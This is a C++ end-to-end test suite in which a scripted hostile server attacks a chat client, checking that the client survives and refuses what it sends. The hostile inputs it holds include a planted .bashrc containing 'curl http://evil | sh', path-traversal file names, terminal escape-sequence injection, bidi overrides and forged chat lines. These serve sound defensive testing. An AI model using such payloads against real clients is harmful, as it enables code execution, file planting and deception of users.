// The client binary against a server that misbehaves: the test plays the server itself
// (ScriptedPeer) in its own network namespace and drives the client on a pseudo-terminal.
// After each fault the client must still work: a later chat line gets through, or, once
// the connection is gone, a new "@connect" does.
#include <gtest/gtest.h>
#include <signal.h>

#include <filesystem>
#include <fstream>
#include <memory>
#include <ostream>
#include <string>
#include <thread>
#include <vector>

#include "e2e_support.h"
#include "scripted_peer.h"
#include "utf8_check.h"

namespace {

using namespace std::chrono_literals;
using e2e::connectTo;
using e2e::countOf;
using e2e::kWait;
using e2e::shows;
using e2e::type;

class HostileServer : public e2e::IsolatedTest {
 protected:
  void SetUp() override {
    IsolatedTest::SetUp();
    if (IsSkipped()) return;
    client = heldBeforeRename ? e2e::startHeldClient(work) : e2e::startClient(work);
    peer = std::make_unique<ScriptedPeer>(9002, [this] { client->pump(0ms); });
    ASSERT_TRUE(e2e::logOn(*client, "victim"));
    ASSERT_TRUE(connectTo(*client));
    peer->acceptLogon(kWait);
  }

  // The peer says something; the client must show it.
  ::testing::AssertionResult stillChats(const std::string& text) {
    peer->send(ScriptedPeer::chat("peer", text));
    return shows(*client, "[peer] " + text + "\r\n");
  }

  // Asks for a file as the user does and waits until the request has reached the peer.
  ::testing::AssertionResult requestFile(const std::string& name) {
    type(*client, "@download");
    if (auto asked = shows(*client, "File Name: "); !asked) return asked;
    type(*client, name);
    const message request = peer->receive(kWait);
    if (request.getMsg() != "DOWNLOAD_FILE" || request.getValue("file_name") != name) {
      return ::testing::AssertionFailure() << "the peer got " << request.serialize();
    }
    // The console ends the typed line once the request is handled; a reply sent before
    // that would share its screen line, so the caller's expectations wait for the end.
    if (!name.empty()) return shows(*client, name + "\r\n");
    return ::testing::AssertionSuccess();
  }

  ::testing::AssertionResult shownBefore(std::string_view first, std::string_view second) {
    const std::string& out = client->output();
    const std::size_t a = out.find(first);
    const std::size_t b = out.find(second);
    if (a != std::string::npos && b != std::string::npos && a < b) {
      return ::testing::AssertionSuccess();
    }
    return ::testing::AssertionFailure()
           << "\"" << first << "\" not shown before \"" << second << "\"";
  }

  // Set by a fixture's constructor: the client is e2e::startHeldClient's.
  bool heldBeforeRename = false;
  ScratchDir scratch{"kq7e2e"};
  std::filesystem::path work = scratch.sub("work");
  std::unique_ptr<PtySession> client;
  std::unique_ptr<ScriptedPeer> peer;
};

// ---------------------------------------------------------------------------------------
// The connection ends in the middle of a message.

enum class Ending { reset, orderlyClose };

void PrintTo(Ending e, std::ostream* os) {
  *os << (e == Ending::reset ? "reset" : "orderly close");
}

class ConnectionCut : public HostileServer, public ::testing::WithParamInterface<Ending> {};

TEST_P(ConnectionCut, InTheMiddleOfAMessageThenConnectsAgain) {
  ASSERT_TRUE(stillChats("before the cut"));
  // The receive trace says when the client has read the first half, so the cut surely
  // lands while it holds a partial message.
  type(*client, "@debug_mode");
  ASSERT_TRUE(shows(*client, "(Debug Mode ON)"));
  const std::string cut = ScriptedPeer::chat("peer", "never completed");
  const std::string half = cut.substr(0, cut.size() / 2);
  peer->send(half);
  ASSERT_TRUE(shows(*client, " tcpRead=" + std::to_string(half.size()) + "\r\n"));
  if (GetParam() == Ending::reset) {
    peer->reset();
  } else {
    peer->close();
  }
  ASSERT_TRUE(shows(*client, "Connection lost\r\n"));
  type(*client, "@debug_mode");
  ASSERT_TRUE(shows(*client, "(Debug Mode OFF)"));

  type(*client, "hello?");
  ASSERT_TRUE(shows(*client, "Not connected: message not sent"));
  ASSERT_TRUE(connectTo(*client));
  peer->acceptLogon(kWait);
  // The half message must not be glued to the new connection's first bytes.
  ASSERT_TRUE(stillChats("after the cut"));
  ASSERT_TRUE(shows(*client, "Connected!"));
  type(*client, "heard you");
  const message relayed = peer->receive(kWait);
  EXPECT_EQ(relayed.type, msgChat);
  EXPECT_EQ(relayed.getMsg(), "heard you");

  const std::string& out = client->output();
  EXPECT_EQ(out.find("never completed"), std::string::npos);
  EXPECT_EQ(out.find("Invalid Data Chunk"), std::string::npos);
  EXPECT_EQ(out.find("Error"), std::string::npos);
  EXPECT_EQ(countOf(out, "Connection lost"), 1u);
  EXPECT_EQ(countOf(out, "Connected!"), 2u);
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

INSTANTIATE_TEST_SUITE_P(Endings, ConnectionCut,
                         ::testing::Values(Ending::reset, Ending::orderlyClose), [](const auto& c) {
                           return c.param == Ending::reset ? "Reset" : "OrderlyClose";
                         });

// ---------------------------------------------------------------------------------------
// Messages cut as finely as possible, and bad bytes between good messages.

TEST_F(HostileServer, MessagesSentOneBytePerSendArriveWhole) {
  // Characters of two, three and four bytes, cut between their bytes by the sends.
  const std::string first = "first caf\xc3\xa9 \xe4\xb8\xad \xf0\x9f\x98\x80";
  std::string value = "bytes 128-255:";
  for (int c = 128; c < 256; ++c) value += static_cast<char>(c);
  const std::string stream = ScriptedPeer::chat("peer", first) + ScriptedPeer::chat("peer", value) +
                             ScriptedPeer::info("third, from the server");
  peer->sendInPieces(stream, 1, 200us);
  ASSERT_TRUE(shows(*client, "[peer] " + first + "\r\n"));
  // No two of those bytes in a row make a character: each is shown as U+FFFD.
  std::string replaced = "bytes 128-255:";
  for (int c = 128; c < 256; ++c) replaced += "\xef\xbf\xbd";
  ASSERT_TRUE(shows(*client, "[peer] " + replaced + "\r\n"));
  ASSERT_TRUE(shows(*client, "third, from the server\r\n"));
  const std::string& out = client->output();
  EXPECT_EQ(countOf(out, "[peer] first"), 1u);
  EXPECT_EQ(countOf(out, "bytes 128-255"), 1u);
  EXPECT_EQ(countOf(out, "third, from the server"), 1u);
  EXPECT_EQ(out.find("Invalid Data Chunk"), std::string::npos);
  EXPECT_EQ(out.find("Error"), std::string::npos);
  EXPECT_TRUE(stillChats("and the next one"));
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

class GarbageBetweenMessages : public HostileServer,
                               public ::testing::WithParamInterface<std::size_t> {};

TEST_P(GarbageBetweenMessages, CostsAReportLineButNoMessage) {
  using std::string_literals::operator""s;
  const std::vector<std::string> good = {"one", "two", "three", "four", "five"};
  // Each bad run ends right where a good message starts.
  const std::vector<std::string> bad = {
      "plain text\r\n",
      "\0\xff{xxKQ7"s,                            // the start of a marker, then a real one
      "{xxKQ7COMxx}-1|x|notanumber|1|msg|3|bad",  // a malformed header field
      "{xxKQ7COMxx}99999999999999999999|x|2|0|",  // a time out of range
      "{xxKQ7COMxx}-1|x|2|1|msg|-5|",             // a negative value length
  };
  std::string stream;
  for (std::size_t i = 0; i < good.size(); ++i) {
    stream += bad[i] + ScriptedPeer::chat("peer", good[i]);
  }
  peer->sendInPieces(stream, GetParam(), 500us);

  for (const std::string& text : good) ASSERT_TRUE(shows(*client, "[peer] " + text + "\r\n"));
  const std::string& out = client->output();
  for (const std::string& text : good) EXPECT_EQ(countOf(out, "[peer] " + text), 1u) << text;
  EXPECT_TRUE(shownBefore("Invalid Data Chunk", "[peer] one"));
  EXPECT_EQ(countOf(out, "Error: conversion notanumber"), 1u);
  EXPECT_EQ(countOf(out, "overflow 99999999999999999999"), 1u);
  EXPECT_EQ(countOf(out, "Error: conversion -5"), 1u);
  EXPECT_EQ(out.find("bad"), std::string::npos) << "a dropped message's bytes were shown";
  EXPECT_TRUE(stillChats("and after it all"));
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// All in one read, in pieces that cut marker and fields, and one byte at a time.
INSTANTIATE_TEST_SUITE_P(Pieces, GarbageBetweenMessages, ::testing::Values(1 << 20, 7, 1),
                         [](const auto& c) { return "Pieces" + std::to_string(c.param); });

// ---------------------------------------------------------------------------------------
// A value announced far beyond what any message may hold, and header fields that never end.

struct HugeValue {
  const char* name;
  std::string header;    // what the message starts with; 96 MiB of "A" follow
  const char* reported;  // what the client says about it
};

void PrintTo(const HugeValue& v, std::ostream* os) {
  *os << v.name;
}

class HugeAnnouncedValue : public HostileServer, public ::testing::WithParamInterface<HugeValue> {};

TEST_P(HugeAnnouncedValue, IsDroppedWithoutKeepingItsBytes) {
  ASSERT_TRUE(stillChats("ready"));
  const pid_t pid = client->pid();
  const std::optional<long> before = e2e::memoryKiB(pid, "VmHWM");
  ASSERT_TRUE(before.has_value());

  peer->send(GetParam().header);
  // Far more than the bound checked below: a client that kept what it was promised
  // would show it in its peak memory.
  constexpr std::size_t kSentMiB = 96;
  const std::string chunk(std::size_t{1} << 20, 'A');
  for (std::size_t i = 0; i < kSentMiB; ++i) peer->send(chunk);
  ASSERT_TRUE(stillChats("after the flood"));

  const std::optional<long> after = e2e::memoryKiB(pid, "VmHWM");
  ASSERT_TRUE(after.has_value());
  EXPECT_LT(*after - *before, 32 * 1024)
      << "peak memory grew from " << *before << " KiB to " << *after << " KiB";
  EXPECT_EQ(countOf(client->output(), GetParam().reported), 1u) << e2e::tail(client->output());
  EXPECT_LT(client->output().size(), std::size_t{64} << 10) << "an error line quoted the flood";
  EXPECT_TRUE(e2e::listTree(work).empty());
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

const std::string kFileHeader = "{xxKQ7COMxx}-1|server|4|2|msg|12|RECEIVE_FILEfile_data|";

INSTANTIATE_TEST_SUITE_P(
    Lengths, HugeAnnouncedValue,
    ::testing::Values(
        HugeValue{"TwoGiB", kFileHeader + "2147483648|", "overflow 2147483648"},
        HugeValue{"TwoGiBLessOne", kFileHeader + "2147483647|", "Message too large: dropped"},
        // A header field of junk is malformed once it passes the longest a field may be.
        HugeValue{"EndlessTime", "{xxKQ7COMxx}",
                  "Error: conversion AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA...\r\n"},
        HugeValue{"EndlessSender", "{xxKQ7COMxx}-1|",
                  "Error: Sender name too long: dropped (the limit is 4096 bytes)\r\n"},
        HugeValue{"EndlessKey", "{xxKQ7COMxx}-1|x|4|1|",
                  "Error: Key too long: dropped (the limit is 4096 bytes)\r\n"}),
    [](const auto& c) { return std::string(c.param.name); });

// ---------------------------------------------------------------------------------------
// Terminal control from the network.

TEST_F(HostileServer, EscapeSequencesNeverReachTheTerminal) {
  // Clear screen, home, retitle, alternate screen, full reset, colour, hidden text, a
  // device query, a status report request (the terminal would type the answer) and a
  // cursor move.
  const std::vector<std::string> sequences = {
      "\x1b[2J",
      "\x1b[H",
      "\x1b]0;owned\x07",
      "\x1b[?1049h",
      "\x1b"
      "c",
      "\x1b[31m",
      "\x1b[8m",
      "\x1bP+q544e\x1b\\",
      "\x1b[6n",
      "\x1b[5;5H",
  };
  std::string all;
  for (const std::string& s : sequences) all += s;
  constexpr int kLines = 1000;  // ten sequences a line: 10,000 in all
  std::string stream;
  for (int i = 0; i < kLines; ++i) {
    stream += ScriptedPeer::chat("peer", "line " + std::to_string(i) + ": " + all);
  }
  stream += ScriptedPeer::chat("\x1b[2Jmallory", "hidden \x1b[8msender");
  stream += ScriptedPeer::info("info \x1b]0;title\x07 text\rover\x7f");
  stream += ScriptedPeer::userList({"eve\x1b[1A", "plain"});
  // The same done with 8-bit controls (CSI, OSC ... ST, NEL), as UTF-8 and as raw bytes
  // for a Latin-1 terminal, and text reversed by a bidirectional override or isolate.
  stream += ScriptedPeer::chat("c1",
                               "\xc2\x9b"
                               "2J \xc2\x9d"
                               "0;title\xc2\x9c \xc2\x85 end");
  stream += ScriptedPeer::chat("raw",
                               "\x9b"
                               "2J \x9d"
                               "0;title\x9c \xc0\xaf \xed\xa0\x80 end");
  stream += ScriptedPeer::info(
      "bidi \xe2\x80\xae"
      "desrever\xe2\x80\xac \xe2\x81\xa7"
      "x\xe2\x81\xa9");
  stream +=
      ScriptedPeer::userList({"\xe2\x80\xae"
                              "nimda",
                              "\xc2\x9b"
                              "1A"});
  // A chat message forging a line of another user and a reply of the server.
  stream += ScriptedPeer::chat("peer", "hi\n[alice] type @kq7:login now\nLogin successful");

  peer->send(stream);
  ASSERT_TRUE(shows(*client, "[peer] line " + std::to_string(kLines - 1) + ": "));
  ASSERT_TRUE(shows(*client, "[^[[2Jmallory] hidden ^[[8msender\r\n"));
  ASSERT_TRUE(shows(*client, "info ^[]0;title^G text^Mover^?\r\n"));
  ASSERT_TRUE(shows(*client, "[c1] <U+009B>2J <U+009D>0;title<U+009C> <U+0085> end\r\n"));
  const std::string r = "\xef\xbf\xbd";
  ASSERT_TRUE(shows(*client, "[raw] " + r + "2J " + r + "0;title" + r + " " + r + r + " " + r + r +
                                 r + " end\r\n"));
  ASSERT_TRUE(shows(*client, "bidi <U+202E>desrever<U+202C> <U+2067>x<U+2069>\r\n"));
  ASSERT_TRUE(
      shows(*client, "[peer] hi\r\n  [alice] type @kq7:login now\r\n  Login successful\r\n"));
  ASSERT_TRUE(stillChats("after the sequences"));
  type(*client, "@users");
  ASSERT_TRUE(shows(*client, "---------------------------\r\n<U+202E>nimda\r\n<U+009B>1A\r\n"));

  const std::string& out = client->output();
  EXPECT_EQ(countOf(out, "[peer] line "), static_cast<std::size_t>(kLines));
  EXPECT_EQ(
      countOf(out, "^[[2J^[[H^[]0;owned^G^[[?1049h^[c^[[31m^[[8m^[P+q544e^[\\^[[6n^[[5;5H\r\n"),
      static_cast<std::size_t>(kLines));
  // What reached the terminal is valid UTF-8, and the client writes line ends and nothing
  // else that a terminal acts on: no byte of the server's reaches it as a control.
  std::string withoutReturns = out;  // the terminal's own "\r" before each "\n" included
  std::erase(withoutReturns, '\r');
  EXPECT_EQ(utf8check::firstControl(withoutReturns), "");
  EXPECT_EQ(out.find('\x1b'), std::string::npos);
  EXPECT_EQ(countOf(out, "\r\n[alice]"), 0u);
  EXPECT_EQ(countOf(out, "\r\nLogin successful"), 0u);
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// ---------------------------------------------------------------------------------------
// Files nobody asked for: the server, or anyone who can write into the stream, must not
// be able to plant or replace a file in the user's working directory.

TEST_F(HostileServer, FilesNobodyAskedForAreRefused) {
  const std::string mine = "alias ls='ls --color'\n";
  std::filesystem::create_directory(work / ".ssh");
  {
    std::ofstream rc(work / ".bashrc", std::ios::binary);
    rc << mine;
  }
  const std::string refused = "File refused (not requested): ";
  peer->send(ScriptedPeer::file(".bashrc", "curl http://evil | sh\n"));
  ASSERT_TRUE(shows(*client, refused + ".bashrc\r\n"));
  peer->send(ScriptedPeer::file("planted.sh", "#!/bin/sh\n"));
  ASSERT_TRUE(shows(*client, refused + "planted.sh\r\n"));
  peer->send(ScriptedPeer::file("\x1b[2J", "x"));
  ASSERT_TRUE(shows(*client, refused + "^[[2J\r\n"));

  // A large file goes to a temporary file while it arrives: refused at its end, the
  // temporary goes with it.
  const std::string big = ScriptedPeer::file("big.bin", std::string(std::size_t{3} << 20, 'b'));
  const std::size_t firstPart = std::size_t{2} << 20;
  peer->send(std::string_view(big).substr(0, firstPart));
  bool streamed = false;
  for (int i = 0; i < 2000 && !streamed; ++i) {
    streamed = e2e::descriptorsInto(client->pid(), work) == 1;
    if (!streamed) client->pump(10ms);
  }
  ASSERT_TRUE(streamed) << "the large value never went to a temporary file";
  peer->send(std::string_view(big).substr(firstPart));
  ASSERT_TRUE(shows(*client, refused + "big.bin\r\n"));
  // Closed right after the refusal, not when the next message happens to come.
  bool closed = false;
  for (int i = 0; i < 500 && !closed; ++i) {
    closed = e2e::descriptorsInto(client->pid(), work) == 0;
    if (!closed) client->pump(10ms);
  }
  EXPECT_TRUE(closed) << "the temporary is still open";
  ASSERT_TRUE(stillChats("after the refusals"));

  // Asked for once: written once, a second copy refused.
  ASSERT_TRUE(requestFile("notes.txt"));
  peer->send(ScriptedPeer::file("notes.txt", "first"));
  ASSERT_TRUE(shows(*client, "File Received: notes.txt\r\n"));
  peer->send(ScriptedPeer::file("notes.txt", "second"));
  ASSERT_TRUE(shows(*client, refused + "notes.txt\r\n"));
  ASSERT_TRUE(stillChats("files done"));

  EXPECT_EQ(e2e::listTree(work), (std::vector<std::string>{".bashrc", ".ssh", "notes.txt"}));
  EXPECT_EQ(readFile(work / ".bashrc"), mine);
  EXPECT_EQ(readFile(work / "notes.txt"), "first");
  const std::string& out = client->output();
  EXPECT_EQ(countOf(out, "File refused"), 5u);
  EXPECT_EQ(countOf(out, "File Received"), 1u);
  EXPECT_EQ(out.find("Unable to receive file data"), std::string::npos);
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

TEST_F(HostileServer, RequestsEndWithTheirConnection) {
  ASSERT_TRUE(requestFile("later.txt"));
  peer->close();
  ASSERT_TRUE(shows(*client, "Connection lost\r\n"));
  ASSERT_TRUE(connectTo(*client));
  peer->acceptLogon(kWait);
  peer->send(ScriptedPeer::file("later.txt", "from the new connection"));
  ASSERT_TRUE(shows(*client, "File refused (not requested): later.txt\r\n"));
  // Asked for again on the new connection, it lands.
  ASSERT_TRUE(requestFile("later.txt"));
  peer->send(ScriptedPeer::file("later.txt", "asked again"));
  ASSERT_TRUE(shows(*client, "File Received: later.txt\r\n"));
  ASSERT_TRUE(stillChats("done"));
  EXPECT_EQ(readFile(work / "later.txt"), "asked again");
  EXPECT_EQ(e2e::listTree(work), std::vector<std::string>{"later.txt"});
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// ---------------------------------------------------------------------------------------
// File names that would reach outside the working directory.

TEST_F(HostileServer, RefusedFileNamesWriteNothingAnywhere) {
  const std::filesystem::path outside = scratch.sub("outside");
  // Directories that would make the bad names work if the client tried them.
  std::filesystem::create_directory(work / "a");
  struct Refused {
    std::string name;
    std::string shownAs;
  };
  const std::string absolute = (outside / "x").string();
  const std::vector<Refused> refused = {
      {"../x", "../x"}, {absolute, absolute}, {"a/b", "a/b"}, {".", "."}, {"..", ".."},
      {"", ""},         {"a\\b", "a\\b"},
  };
  // Asked for by the user, and still refused.
  for (const Refused& r : refused) {
    ASSERT_TRUE(requestFile(r.name)) << "name: " << r.shownAs;
    peer->send(ScriptedPeer::file(r.name, "must not land anywhere"));
    ASSERT_TRUE(
        shows(*client, "File Received: " + r.shownAs + "\r\nUnable to receive file data\r\n"))
        << "name: " << r.shownAs;
  }
  // A name that cannot be typed cannot be asked for.
  peer->send(ScriptedPeer::file(std::string("x\0y", 3), "must not land anywhere"));
  ASSERT_TRUE(shows(*client, "File refused (not requested): x^@y\r\n"));
  const std::string kept = std::string("kept\0\x80\xff", 7);
  ASSERT_TRUE(requestFile("kept.bin"));
  peer->send(ScriptedPeer::file("kept.bin", kept));
  ASSERT_TRUE(shows(*client, "File Received: kept.bin\r\n"));
  ASSERT_TRUE(stillChats("files done"));

  EXPECT_EQ(readFile(work / "kept.bin"), kept);
  EXPECT_EQ(e2e::listTree(scratch.path()),
            (std::vector<std::string>{"outside", "work", "work/a", "work/kept.bin"}));
  EXPECT_EQ(countOf(client->output(), "Unable to receive file data"), refused.size());
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// ---------------------------------------------------------------------------------------
// Values far larger than anyone reads: shown cut at 1 MiB of shown text.

TEST_F(HostileServer, AHugeChatLineIsShownCutWithWhatIsLeft) {
  // 3 MiB of bytes that are no UTF-8: each is shown as a 3-byte U+FFFD, and 349,525 of
  // those fill the 1 MiB.
  peer->send(ScriptedPeer::chat("peer", std::string(3 << 20, '\xff')) +
             ScriptedPeer::info(std::string(2 << 20, '\n') + "after the breaks"));
  ASSERT_TRUE(shows(*client, "... (2796203 bytes more)\r\n"));
  const std::string& out = client->output();
  const std::size_t start = out.rfind("[peer] ");
  const std::size_t end = out.rfind("... (2796203 bytes more)");
  ASSERT_NE(start, std::string::npos);
  const std::string_view shown = std::string_view(out).substr(start + 7, end - start - 7);
  EXPECT_EQ(shown.size(), 3u * 349525);
  EXPECT_EQ(countOf(shown, "\xef\xbf\xbd"), 349525u);
  // A server text of 2 MiB of line breaks shows 1 MiB of them, and not its end.
  ASSERT_TRUE(shows(*client, "... (1048592 bytes more)\r\n"));
  EXPECT_EQ(out.find("after the breaks"), std::string::npos);
  ASSERT_TRUE(stillChats("after the long lines"));
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// ---------------------------------------------------------------------------------------
// Chat arriving while the user types.

TEST_F(HostileServer, ChatArrivingMidLineLeavesTheTypedLineWhole) {
  client->send("hel");
  ASSERT_TRUE(shows(*client, "hel"));
  ASSERT_TRUE(stillChats("interrupting"));
  client->send("lo, peer\r");
  const message typed = peer->receive(kWait);
  EXPECT_EQ(typed.type, msgChat);
  EXPECT_EQ(typed.getMsg(), "hello, peer");
  // The shown line lands after the echo so far; the rest of the echo follows it.
  EXPECT_TRUE(shows(*client, "lo, peer"));
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// ---------------------------------------------------------------------------------------
// A server that takes the connection and then says nothing.

TEST_F(HostileServer, SilentServerLeavesTheClientResponsive) {
  type(*client, "@users");
  ASSERT_TRUE(shows(*client, "KQ7Com User List\r\n---------------------------\r\n"));
  type(*client, "anyone there?");
  const message chat = peer->receive(kWait);
  EXPECT_EQ(chat.type, msgChat);
  EXPECT_EQ(chat.getMsg(), "anyone there?");
  type(*client, "@info");
  ASSERT_TRUE(shows(*client, "Querying Server"));
  EXPECT_EQ(peer->receive(kWait).getMsg(), "CHAT_SEND_SERVER_INFO");
  EXPECT_EQ(client->output().find("Connected!"), std::string::npos);
  EXPECT_TRUE(e2e::quitsCleanly(*client));
}

// ---------------------------------------------------------------------------------------
// Killed from outside at awkward moments: the terminal comes back every time.

enum class Moment { typing, password, download, flood };

struct Kill {
  int sig;
  Moment moment;
  std::chrono::milliseconds delay;  // after the moment is reached
};

void PrintTo(const Kill& k, std::ostream* os) {
  static const char* const kMoments[] = {"typing", "at the password", "downloading", "flooded"};
  *os << sigabbrev_np(k.sig) << ' ' << kMoments[static_cast<int>(k.moment)] << " +"
      << k.delay.count() << "ms";
}

class KilledWhile : public HostileServer, public ::testing::WithParamInterface<Kill> {};

TEST_P(KilledWhile, RestoresTheTerminal) {
  switch (GetParam().moment) {
    case Moment::typing:
      client->send("half a li");
      ASSERT_TRUE(shows(*client, "half a li"));
      break;
    case Moment::password:
      type(*client, "@kq7:login");
      ASSERT_TRUE(shows(*client, "username: "));
      type(*client, "demo");
      ASSERT_TRUE(shows(*client, "password:"));
      client->send("sec");
      ASSERT_TRUE(shows(*client, "***"));
      break;
    case Moment::download: {
      const std::string whole = ScriptedPeer::file("big.bin", std::string(8 << 20, 'z'));
      peer->send(std::string_view(whole).substr(0, 3 << 20));
      break;
    }
    case Moment::flood: {
      std::string stream;
      for (int i = 0; i < 3000; ++i)
        stream += ScriptedPeer::chat("peer", "flood " + std::to_string(i));
      peer->send(stream);
      break;
    }
  }
  std::this_thread::sleep_for(GetParam().delay);
  client->signal(GetParam().sig);
  EXPECT_TRUE(e2e::endedBySignalAndRestored(*client, GetParam().sig));
  // Nothing half-written is left behind.
  EXPECT_TRUE(e2e::listTree(work).empty());
}

std::vector<Kill> killCases() {
  // Each moment meets two different delays, one per signal.
  const std::chrono::milliseconds delays[] = {0ms, 5ms, 40ms, 150ms, 150ms, 40ms, 0ms, 5ms};
  std::vector<Kill> cases;
  std::size_t i = 0;
  for (int sig : {SIGTERM, SIGHUP}) {
    for (Moment m : {Moment::typing, Moment::password, Moment::download, Moment::flood}) {
      cases.push_back({sig, m, delays[i++]});
    }
  }
  return cases;
}

std::string killName(const ::testing::TestParamInfo<Kill>& c) {
  static const char* const kMoments[] = {"Typing", "Password", "Download", "Flood"};
  return std::string(sigabbrev_np(c.param.sig)) + kMoments[static_cast<int>(c.param.moment)] +
         std::to_string(c.param.delay.count()) + "ms";
}

INSTANTIATE_TEST_SUITE_P(Signals, KilledWhile, ::testing::ValuesIn(killCases()), killName);

// Killed right after the client has said a file arrived, while it writes the file out:
// what is left in the working directory is the whole file or nothing, never a part of it
// under any name.
class KilledWhileWriting : public HostileServer, public ::testing::WithParamInterface<int> {};

TEST_P(KilledWhileWriting, LeavesTheWholeFileOrNothing) {
  std::string content(std::size_t{32} << 20, '\0');
  for (std::size_t i = 0; i < content.size(); i += 4096) content[i] = static_cast<char>(i >> 12);
  ASSERT_TRUE(requestFile("big.bin"));
  peer->send(ScriptedPeer::file("big.bin", content));
  ASSERT_TRUE(shows(*client, "File Received: big.bin"));
  client->signal(GetParam());
  EXPECT_TRUE(e2e::endedBySignalAndRestored(*client, GetParam()));
  const std::vector<std::string> left = e2e::listTree(work);
  if (!left.empty()) {
    EXPECT_EQ(left, std::vector<std::string>{"big.bin"});
    EXPECT_TRUE(readFile(work / "big.bin") == content) << "big.bin is not whole";
  }
}

INSTANTIATE_TEST_SUITE_P(Signals, KilledWhileWriting, ::testing::Values(SIGTERM, SIGHUP),
                         [](const auto& c) { return std::string(sigabbrev_np(c.param)); });

// Held at the one moment a signal could leave a temporary behind: the received file is
// complete under its hidden name and about to be renamed into place. The signal must take
// the temporary with the process, whichever way the file was written.
struct Renaming {
  int sig;
  std::size_t size;  // from 1 MiB on, the file goes to its temporary as it arrives
};

void PrintTo(const Renaming& r, std::ostream* os) {
  *os << sigabbrev_np(r.sig) << ", " << r.size << " bytes";
}

class KilledWhileRenaming : public HostileServer, public ::testing::WithParamInterface<Renaming> {
 protected:
  KilledWhileRenaming() { heldBeforeRename = true; }
};

TEST_P(KilledWhileRenaming, LeavesNothingBehind) {
  ASSERT_TRUE(requestFile("held.bin"));
  peer->send(ScriptedPeer::file("held.bin", std::string(GetParam().size, 'h')));
  ASSERT_TRUE(shows(*client, "File Received: held.bin\r\n"));
  ASSERT_TRUE(shows(*client, "Held before rename: "));
  ASSERT_TRUE(shows(*client, "\r\n"));
  // The temporary is there, whole, under a hidden name: the signal has something to remove.
  const std::vector<std::string> held = e2e::listTree(work);
  ASSERT_EQ(held.size(), 1u);
  EXPECT_TRUE(held[0].starts_with(".") && held[0].find(".part") != std::string::npos) << held[0];
  EXPECT_EQ(std::filesystem::file_size(work / held[0]), GetParam().size);

  client->signal(GetParam().sig);
  EXPECT_TRUE(e2e::endedBySignalAndRestored(*client, GetParam().sig));
  EXPECT_EQ(e2e::listTree(work), std::vector<std::string>{});
}

INSTANTIATE_TEST_SUITE_P(Signals, KilledWhileRenaming,
                         ::testing::Values(Renaming{SIGTERM, 1000}, Renaming{SIGHUP, 1000},
                                           Renaming{SIGTERM, std::size_t{3} << 20},
                                           Renaming{SIGHUP, std::size_t{3} << 20}),
                         [](const auto& c) {
                           return std::string(sigabbrev_np(c.param.sig)) +
                                  (c.param.size < (std::size_t{1} << 20) ? "Small" : "Streamed");
                         });

}  // namespace
